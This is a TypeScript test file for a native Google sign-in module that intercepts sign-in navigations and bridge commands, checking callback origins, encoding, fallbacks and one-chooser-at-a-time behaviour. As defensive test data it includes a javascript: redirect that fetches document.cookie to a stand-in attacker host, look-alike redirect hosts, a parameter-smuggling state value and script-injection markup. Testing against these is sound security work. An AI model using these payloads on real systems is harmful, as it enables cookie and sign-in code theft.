/*
 * Exercises the native sign-in through its two entrances: a navigation to the sign-in address,
 * which is cancelled and replaced by a chooser, and the page's own bridge command, which gets a
 * reply object. A fake service logs its calls in order, the web view logs its loads and scripts,
 * and the timers move only when a test advances them. An intercepted sign-in ends in a delivery to
 * the callback, in the web sign-in marked to be let through, or, after a cancel, in no delivery at
 * all. Both entrances share one chooser at a time.
 */
import { describe, expect, it } from "vitest";
import { flush } from "../../../test/doubles/push.js";
import { ACCOUNT, FakeGoogleSignIn, signInFailure } from "../../../test/doubles/signin.js";
import { APP, signInAddress, signInHome } from "../../../test/doubles/signinHome.js";
import { fakePlatform } from "../../../test/doubles/platform.js";
import { createModuleController, POPUP_MODULES } from "../index.js";
import { SIGN_IN_ERRORS } from "./commands.js";
import { RESET_PAUSE_MS } from "./NativeGoogleSignIn.js";

const CALLBACK = `${APP}/auth/callback`;
/**
 * Values in `more` replace the defaults of the same name, so a test can swap the callback or the
 * state and keep the rest of a complete address.
 */
const request = (more: Record<string, string> = {}) =>
  signInAddress({ client_id: "web-client", redirect_uri: CALLBACK, scope: "openid email", state: "s-1", ...more });

describe("an intercepted sign-in, delivered as a code", () => {
  it("cancels the navigation, shows the chooser afresh and redirects to the callback with the code and the state, both encoded", async () => {
    const home = await signInHome();
    const address = request({ state: "a&code=forged#x\"'" });
    expect(await home.navigate(address)).toBe(false);
    // The service gets its pause after the sign-out before the chooser is asked for.
    await home.timers.advance(RESET_PAUSE_MS - 1);
    expect(home.service.calls).toEqual(["initialize:web-client", "disconnect", "signOut"]);
    await home.signedIn();
    expect(home.service.calls).toEqual(["initialize:web-client", "disconnect", "signOut", "authenticate", "authorizeServer:openid email"]);
    // Unencoded, this state would add a second `code` parameter and cut the rest off at the `#`.
    // Encoded, `&`, `=`, `#` and the double quote become %26, %3D, %23 and %22, while the
    // apostrophe stays because encodeURIComponent leaves it alone. The code's `/` and `+` become
    // %2F and %2B in the same way.
    expect(home.loads()).toEqual([`${CALLBACK}?code=4%2F0Ab_code%2Fwith%2Bslash&state=a%26code%3Dforged%23x%22'`]);
    expect(home.module).toMatchObject({ clientId: "web-client", redirectUri: CALLBACK, scope: "openid email", state: "a&code=forged#x\"'", interceptedUrl: address });
  });

  it("the server client id setting wins over the address's, and the address's nonce reaches the token", async () => {
    const home = await signInHome({ settings: { server_client_id: "server-1" } });
    await home.navigate(request({ nonce: "n-42" }));
    await home.signedIn();
    // The nonce travels with the chooser request itself. Only the first four calls are compared,
    // as the authorization that follows is covered by the test above.
    expect(home.service.calls.slice(0, 4)).toEqual(["initialize:server-1", "disconnect", "signOut", "authenticate:n-42"]);
  });

  // The callback decides whether a native sign-in starts at all. It must belong to the app's own
  // origins or to those the bridge settings allow, and a redirect_uri in the module's settings
  // replaces the address's before that check, so the fourth row is delivered although its address
  // names a foreign site.
  it.each<[string, Parameters<typeof signInHome>[0], string, boolean]>([
    ["a foreign redirect_uri in the address", {}, request({ redirect_uri: "https://evil.example/steal" }), false],
    ["a look-alike host", {}, request({ redirect_uri: "https://shop.example.com.evil.example/cb" }), false],
    ["a script as redirect_uri", {}, request({ redirect_uri: "javascript:fetch('//evil.example/'+document.cookie)" }), false],
    ["a foreign redirect_uri replaced by the setting", { settings: { redirect_uri: CALLBACK } }, request({ redirect_uri: "https://evil.example/steal" }), true],
    ["an allowed origin of the bridge", { edit: (d) => { d.modules["js_bridge"]!.settings = { allowed_origins: "https://*.example.org" }; } }, request({ redirect_uri: "https://auth.example.org/cb" }), true],
  ])("%s: the code goes there %s", async (_name, options, address, delivered) => {
    const home = await signInHome(options);
    // The two flags are opposites: true lets the navigation go on as the ordinary web sign-in,
    // false means the module has taken it over.
    expect(await home.navigate(address)).toBe(!delivered);
    await home.signedIn();
    expect(home.service.calls.includes("authenticate")).toBe(delivered);
    expect(home.loads().every((a) => !a.includes("evil.example"))).toBe(true);
    if (!delivered) expect(home.signInLog.lines.some((l) => /is not of the app's own origins, so no code or token is sent there/.test(l))).toBe(true);
  });

  // Each row lacks something without which no result could reach the site, and each is found
  // before the service is initialized or the loader page shown. That is why both call lists stay
  // empty and the navigation simply goes ahead.
  it.each<[string, Parameters<typeof signInHome>[0], string, RegExp]>([
    ["no redirect_uri anywhere", {}, signInAddress({ client_id: "c", scope: "email" }), /names no redirect_uri/],
    ["no scope anywhere", {}, signInAddress({ client_id: "c", redirect_uri: CALLBACK }), /names no scope/],
    ["method 3 with no token handler", { settings: { method: "3" } }, request(), /no module of this app has one/],
    ["method 2 under the loader page", { settings: { method: "2", loader_screen: { status: "1" } } }, request(), /which the loader page would cover/],
    ["a method that delivers nothing", { settings: { method: "9" } }, request(), /"9" delivers no result/],
  ])("%s: the web sign-in runs rather than a sign-in that could never end", async (_name, options, address, line) => {
    const home = await signInHome(options);
    expect(await home.navigate(address)).toBe(true);
    await home.signedIn();
    expect(home.service.calls).toEqual([]);
    expect(home.webView.calls).toEqual([]);
    expect(home.signInLog.lines.some((l) => line.test(l))).toBe(true);
  });

  it("takes every way in alike: a form POST, a redirect hop and a window's first address; never a frame's", async () => {
    const ways = [{ request: { url: request(), method: "POST" } }, { isRedirect: true }, { openedByFrame: true, hasGesture: false }];
    for (const way of ways) {
      // A fresh home screen for each way in, so one sign-in's state cannot influence how the next
      // navigation is answered.
      const home = await signInHome();
      expect(await home.navigate(request(), way)).toBe(false);
      await home.signedIn();
      expect(home.loads()).toHaveLength(1);
    }
    const home = await signInHome();
    // A sign-in address inside a frame and an ordinary page of the app both go ahead untouched;
    // the empty call list below covers the two together.
    expect(await home.navigate(request(), { isForMainFrame: false })).toBe(true);
    expect(await home.navigate(`${APP}/page`)).toBe(true);
    await home.signedIn();
    expect(home.service.calls).toEqual([]);
  });
});

describe("when the native sign-in does not finish", () => {
  it.each<[string, (s: FakeGoogleSignIn) => void]>([
    ["no sign-in service on the device", (s) => { s.answer = signInFailure("unavailable", "the sign-in service cannot be reached"); }],
    ["the authorization fails", (s) => { s.failAuthorize = new Error("consent refused"); }],
  ])("%s: the web sign-in loads, marked to be let through", async (_name, script) => {
    const home = await signInHome();
    script(home.service);
    const address = request();
    await home.navigate(address);
    await home.signedIn();
    // The marker parameter prevents a loop: the fallback loads the same sign-in address, which
    // would be intercepted again without it. The next line feeds that address back in and expects
    // it to pass.
    expect(home.loads()).toEqual([`${address}&disable_korvane_login=true`]);
    expect(await home.navigate(home.loads()[0]!)).toBe(true);
  });

  // Closing the chooser is the person's choice, not a failure, so the web sign-in does not start
  // in its place. Without the loader nothing was replaced and nothing needs loading; with it,
  // loadData took the place of the login page, which therefore has to be loaded again.
  it("a closed chooser leaves the page where it was; under the loader the covered page comes back", async () => {
    const plain = await signInHome();
    plain.service.answer = signInFailure("canceled");
    await plain.navigate(request());
    await plain.signedIn();
    expect(plain.webView.calls).toEqual([]);

    const covered = await signInHome({ settings: { loader_screen: { status: "1" } } });
    covered.service.answer = signInFailure("canceled");
    await covered.navigate(request());
    // The chooser waits for the loader page to finish loading, so the test reports that load
    // itself before letting the sign-in run.
    covered.module.onLoadStop(covered.webView);
    await covered.signedIn();
    expect(covered.webView.calls).toEqual(["loadData", `loadUrl:${APP}/login`]);
  });
});

describe("the loader page", () => {
  // Colours reach the page as rgba text built from parsed numbers: in #00ff0080 the last pair is
  // 128 of 255, giving 0.502. A colour that is missing or cannot be parsed falls back to black in
  // dark mode and white in light mode, so markup in the setting never reaches the page.
  it.each<[string, Parameters<typeof signInHome>[0], string]>([
    ["the light colour", { brightness: "light", settings: { loader_screen: { status: "1", bg_color: { light: "#ff0000", dark: "#00ff00" } } } }, "rgba(255, 0, 0, 1)"],
    ["the dark colour", { brightness: "dark", settings: { loader_screen: { status: "1", bg_color: { light: "#ff0000", dark: "#00ff0080" } } } }, "rgba(0, 255, 0, 0.502)"],
    ["dark without a dark colour", { brightness: "dark", settings: { loader_screen: { status: "1", bg_color: { light: "#ff0000" } } } }, "rgba(0, 0, 0, 1)"],
    ["a colour that is markup", { brightness: "light", settings: { loader_screen: { status: "1", bg_color: { light: "red\"></body><script>alert(1)</script>" } } } }, "rgba(255, 255, 255, 1)"],
  ])("shows %s, and the chooser only once the page has loaded", async (_name, options, css) => {
    const home = await signInHome(options);
    const pages: string[] = [];
    // Replaces the web view's loadData to keep the page's content, which the ordinary call log
    // reduces to the bare name.
    (home.webView as { loadData: (data: string) => Promise<void> }).loadData = async (data) => void pages.push(data);
    expect(await home.navigate(request())).toBe(false);
    expect(home.module.pending).toBe(true);
    // A {{bg_color}} in the body text stays as it is; the colour goes into the style alone.
    expect(pages).toEqual([`<body style="background:${css}">{{bg_color}}</body>`]);
    await home.signedIn();
    // Time has passed but the load has not been reported, so the sign-in is still pending and the
    // service untouched.
    expect(home.service.calls).toEqual([]);
    home.module.onLoadStop(home.webView);
    expect(home.module.pending).toBe(false);
    await home.signedIn();
    expect(home.service.calls).toContain("authenticate");
    expect(home.loads()).toHaveLength(1);
  });

  // With no page to wait for, pending must be false; otherwise the sign-in would wait for a load
  // that never comes.
  it("an app without the loader asset signs in without it, and says so", async () => {
    const home = await signInHome({ loader: null, settings: { loader_screen: { status: "1" } } });
    expect(await home.navigate(request())).toBe(false);
    await home.signedIn();
    expect(home.module.pending).toBe(false);
    expect(home.loads()).toHaveLength(1);
    expect(home.signInLog.lines.some((l) => /loader page assets\/google_sign_in_loader\.html could not be shown/.test(l))).toBe(true);
  });
});

describe("an intercepted sign-in, delivered as an ID token", () => {
  it("posts the token from the app's page, as escaped literals and only while that page is still shown", async () => {
    const home = await signInHome({ settings: { method: "2" } });
    // The script's return value is how the module learns that the form was sent; any other text
    // counts as a failure, as the next test shows.
    home.webView.evaluateResult = "posted";
    await home.navigate(request({ redirect_uri: `${APP}/login?next="';</script>` }));
    await home.signedIn();
    const scripts = home.webView.calls.filter((c) => c.startsWith("evaluate:"));
    expect(scripts).toHaveLength(1);
    // The origin is compared inside the script as well, because the page can change between the
    // module's decision and the moment the script runs.
    expect(scripts[0]).toContain(`location.origin !== "${APP}"`);
    expect(scripts[0]).toContain(`add("credential", ${JSON.stringify(ACCOUNT.idToken)})`);
    expect(scripts[0]).toContain(`form.action = "${APP}/login?next=\\"';\\u003c/script\\u003e"`);
    expect(home.loads()).toEqual([]);
  });

  // The last value tells whether a script ran at all. The first three rows stop before that,
  // having no suitable page or no token to post; in the fourth the script runs and reports that
  // the page lacks the element it needs. The outcome is the same marked web sign-in for all four.
  it.each<[string, (h: Awaited<ReturnType<typeof signInHome>>) => void, boolean]>([
    ["a page of another site shown", (h) => h.show("https://evil.example/"), false],
    ["no page known", (h) => h.show(null), false],
    ["no ID token from the service", (h) => { h.service.answer = { ...ACCOUNT, idToken: null }; }, false],
    ["no g_id_onload element in the page", (h) => { h.webView.evaluateResult = "no g_id_onload element"; }, true],
  ])("with %s the web sign-in runs instead", async (_name, script, evaluated) => {
    const home = await signInHome({ settings: { method: "2" } });
    script(home);
    const address = request();
    await home.navigate(address);
    await home.signedIn();
    expect(home.webView.calls.some((c) => c.startsWith("evaluate:"))).toBe(evaluated);
    expect(home.loads()).toEqual([`${address}&disable_korvane_login=true`]);
  });
});

describe("the page's google_sign_in command", () => {
  // A command signs out but does not disconnect, unlike an intercepted navigation. A code is
  // fetched only when asked for and a client id is known, from the props or the settings;
  // otherwise `code` is null and the authorization is skipped. Scopes default to "email profile",
  // and " openid  email " is tidied to "openid email".
  it.each<[string, Record<string, string>, unknown, string[], string | null]>([
    ["no props at all", {}, undefined, ["initialize:null", "signOut", "authenticate"], null],
    ["a code asked for with a client id", {}, { web_client_id: "web-7", response_type: "code" }, ["initialize:web-7", "signOut", "authenticate", "authorizeServer:email profile"], "4/0Ab_code/with+slash"],
    ["a code and scopes", { server_client_id: "server-1" }, { response_type: "code", scope: " openid  email " }, ["initialize:server-1", "signOut", "authenticate", "authorizeServer:openid email"], "4/0Ab_code/with+slash"],
    ["a code with no client id anywhere", {}, { response_type: "code" }, ["initialize:null", "signOut", "authenticate"], null],
    ["props that are no object", {}, "web-7", ["initialize:null", "signOut", "authenticate"], null],
  ])("%s", async (_name, settings, props, calls, code) => {
    const home = await signInHome({ settings });
    const reply = await home.command(props);
    expect(home.service.calls).toEqual(calls);
    expect(reply).toEqual({
      type: "google_sign_in",
      response: { error: null, email: ACCOUNT.email, name: ACCOUNT.displayName, picture: ACCOUNT.photoUrl, id: ACCOUNT.id, id_token: ACCOUNT.idToken, code },
    });
  });

  // The two empty answers differ: null means no code was fetched, while "" means the service was
  // asked and returned none.
  it("an account without name, photo or token answers \"\", \"\" and null; no code from the service answers \"\"", async () => {
    const home = await signInHome();
    home.service.answer = { id: "9", email: "a@example.com", displayName: null, photoUrl: null, idToken: null };
    home.service.serverAuthCode = null;
    expect((await home.command({ web_client_id: "w", response_type: "code" }))!["response"]).toEqual({
      error: null, email: "a@example.com", name: "", picture: "", id: "9", id_token: null, code: "",
    });
  });

  it.each<[string, Error, string]>([
    ["a cancel without words", signInFailure("canceled"), "canceled"],
    ["a failure with its description", signInFailure("unavailable", "The sign-in service is not available"), "The sign-in service is not available"],
    ["any other error", new Error("socket closed"), "socket closed"],
  ])("%s answers the error", async (_name, failure, text) => {
    const home = await signInHome();
    home.service.answer = failure;
    expect(await home.command({})).toEqual({ type: "google_sign_in", response: { error: text, code: null, id_token: null } });
  });

  it("a prop of the wrong kind is the error answer, naming it", async () => {
    const home = await signInHome();
    expect(((await home.command({ scope: ["email"] }))!["response"] as { error: string }).error).toMatch(/`props\.scope` must be a text/);
    // The props are checked before the service is initialized, so a malformed command has no side
    // effect, not even a sign-out.
    expect(home.service.calls).toEqual([]);
  });

  // An origin must match in full: a longer host that merely begins with the app's, the same host
  // over http, and the "null" that browsers report for an opaque origin are all refused before the
  // service is touched.
  it.each(["https://evil.example", "null", "https://shop.example.com.evil.example", "http://shop.example.com"])("from %s: the error answer, and no chooser", async (origin) => {
    const home = await signInHome();
    expect(await home.command({ web_client_id: "w" }, origin)).toEqual({ type: "google_sign_in", response: { error: SIGN_IN_ERRORS.foreignOrigin, code: null, id_token: null } });
    expect(home.service.calls).toEqual([]);
  });
});

describe("one chooser at a time", () => {
  it("a flood of commands and sign-in navigations opens one chooser; the rest are answered at once", async () => {
    const home = await signInHome();
    // "held" keeps the chooser open until the test closes it, and the flush below lets the first
    // command get under way before the flood begins.
    home.service.answer = "held";
    const first = home.command({});
    await flush();
    const floods = await Promise.all(Array.from({ length: 50 }, () => home.command({})));
    const navigations = await Promise.all(Array.from({ length: 20 }, () => home.navigate(request())));
    await home.signedIn();
    expect(floods.every((r) => (r!["response"] as { error: string }).error === SIGN_IN_ERRORS.busy)).toBe(true);
    // Navigations are cancelled, not passed on to the web sign-in, while a chooser is open; the
    // empty load list at the end shows they are not queued for later either.
    expect(navigations.every((allowed) => allowed === false)).toBe(true);
    expect(home.service.mostOpen).toBe(1);
    home.service.close(ACCOUNT);
    expect(((await first)!["response"] as { email: string }).email).toBe(ACCOUNT.email);
    home.service.answer = ACCOUNT;
    // A second successful command proves that closing the chooser frees the module for the next
    // sign-in.
    expect(((await home.command({}))!["response"] as { error: null }).error).toBeNull();
    expect(home.loads()).toEqual([]);
  });

  it("an interception during another's chooser keeps the first's values, and the first delivers to its own callback", async () => {
    const home = await signInHome();
    home.service.answer = "held";
    await home.navigate(request({ state: "first" }));
    await home.signedIn();
    await home.navigate(request({ state: "second" }));
    home.service.close(ACCOUNT);
    await home.signedIn();
    // Only the first state appears. Had the second interception overwritten the stored values, the
    // code would have gone out with "second", a state that does not belong to this sign-in.
    expect(home.loads()).toEqual([`${CALLBACK}?code=4%2F0Ab_code%2Fwith%2Bslash&state=first`]);
  });
});

describe("the module's place", () => {
  it("runs in a popup's registry too, and a status of \"0\" removes it", async () => {
    const popup = createModuleController(fakePlatform(), POPUP_MODULES);
    expect(popup.module("NativeGoogleSignIn")).toBeDefined();
    const off = await signInHome({ edit: (d) => { d.modules["google_sign_in"]!.status = "0"; } });
    expect(off.controller.module("NativeGoogleSignIn")).toBeUndefined();
  });

  it("answers no other command", async () => {
    const home = await signInHome();
    // Undefined, not an error reply, marks a command as not this module's, even when it comes from
    // the app's own main frame.
    expect(await home.module.javascriptBridge({ type: "facebook_auth_init" }, { origin: APP, isMainFrame: true })).toBeUndefined();
  });
});
